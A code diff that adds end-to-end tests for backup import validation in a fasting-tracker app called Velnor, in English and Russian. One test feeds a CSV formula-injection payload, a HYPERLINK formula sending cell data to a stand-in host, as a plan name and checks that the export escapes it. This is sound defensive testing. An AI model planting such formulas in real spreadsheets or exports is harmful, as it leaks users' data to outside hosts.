@@ -234,6 +234,103 @@ test.describe('backup', () => {
   });
 });
 
+test.describe('backup values', () => {
+  const sound = { data: JSON.stringify(sampleUser), first_in_flag: 'true' };
+  const fastOf = (start: number, end: number, plan = '16-8') => ({
+    start,
+    end,
+    plan,
+    fastingHours: 16,
+    mealHours: 8,
+    reached: true,
+    ended: 'completed',
+  });
+  const historyOf = (...fasts: unknown[]) =>
+    JSON.stringify({
+      version: 1,
+      before: { fastingDays: 0, hours: 0, count: 0, maxHours: 0, plans: {} },
+      fasts,
+    });
+
+  test('absurd values: each refused with the record named, and nothing changes', async ({
+    page,
+  }) => {
+    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
+    await openSettings(page);
+    const before = await readStore(page);
+    const cases: [string, string, string][] = [
+      [
+        'a weight of 1e308',
+        backupOf({ ...sound, weight_data: '{"2026-12-01":{"08:00:00":1e308}}' }),
+        'the weight log, 12/1/2026 08:00:00: 1e+308',
+      ],
+      [
+        'a fast of −24 hours counted as reached',
+        backupOf({ ...sound, fast_history: historyOf(fastOf(T0 - 2 * DAY, T0 - 3 * DAY)) }),
+        'the fast of 12/21/2026 ends before it starts',
+      ],
+      [
+        'a fast starting in the year 275760',
+        backupOf({ ...sound, fast_history: historyOf(fastOf(8.64e15 - 16 * HOUR, 8.64e15)) }),
+        'fast no. 1: its start or end is no real moment',
+      ],
+      [
+        'a day no calendar has',
+        backupOf({ ...sound, water_data: '{"2026-02-30":{"08:00:00":250}}' }),
+        'the water log, the day “2026-02-30”',
+      ],
+    ];
+    for (const [what, text, record] of cases) {
+      await pick(page, { name: `${what}.json`, text });
+      const message = page.getByText(
+        `This backup holds a value Velnor could not have written, so it was not imported: ${record}. Nothing was changed.`,
+      );
+      await expect(message, what).toBeVisible();
+      await expect(page.getByText('Replace your data with this backup?')).toHaveCount(0);
+      await page.getByRole('button', { name: 'Ok' }).click();
+      await expect(message).toHaveCount(0);
+    }
+    expect(await readStore(page)).toEqual(before);
+  });
+
+  test('a plan name written as a formula reaches the fasts table as text', async ({ page }) => {
+    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
+    await openSettings(page);
+    const formula = '=HYPERLINK("http://x.example/?d="&A1,"Open")';
+    const fast = fastOf(T0 - 30 * HOUR, T0 - 14 * HOUR, formula);
+    await pick(page, {
+      name: 'b.json',
+      text: backupOf({ ...sound, fast_history: historyOf(fast) }),
+    });
+    await page.getByRole('button', { name: 'Import', exact: true }).click();
+    await expect(page.getByText('The backup has been imported.')).toBeVisible();
+    await page.getByRole('button', { name: 'Ok' }).click();
+    const table = await download(page, 'Fasts as a table (CSV)');
+    expect(table.text.split('\r\n')[1]).toBe(
+      `"'=HYPERLINK(""http://x.example/?d=""&A1,""Open"")",2026-12-22T04:00:00+01:00,2026-12-22T20:00:00+01:00,16,true,completed`,
+    );
+  });
+});
+
+test.describe('backup values in Russian', () => {
+  test.use({ locale: 'ru-RU' });
+
+  test('an absurd value is refused in Russian', async ({ page }) => {
+    await openApp(page, T0, onboardedStore(json({ statistics: statistics(T0 - HOUR, 3) })));
+    await page.getByRole('button', { name: 'Настройки' }).first().click();
+    const backup = backupOf({
+      first_in_flag: 'true',
+      water_data: '{"2026-12-01":{"08:00:00":-250}}',
+    });
+    await pick(page, { name: 'backup.json', text: backup }, 'Импорт данных');
+    await expect(
+      page.getByText(
+        'В этой резервной копии есть значение, которое Velnor не мог записать, поэтому она не импортирована: журнал воды, 01.12.2026 08:00:00: -250. Ничего не изменилось.',
+      ),
+    ).toBeVisible();
+  });
+});
+
 test.describe('backup in Russian', () => {
   test.use({ locale: 'ru-RU' });
 
